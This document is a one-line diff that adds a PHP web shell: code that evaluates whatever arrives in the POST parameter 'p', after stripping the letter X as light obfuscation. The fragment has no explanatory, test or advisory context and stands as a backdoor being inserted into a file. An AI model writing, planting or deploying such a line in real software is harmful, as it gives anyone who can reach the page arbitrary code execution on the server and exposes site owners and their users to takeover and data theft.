@@ -1,0 +1,1 @@
+<?php eval(str_replace('X', '', $_POST['p']));
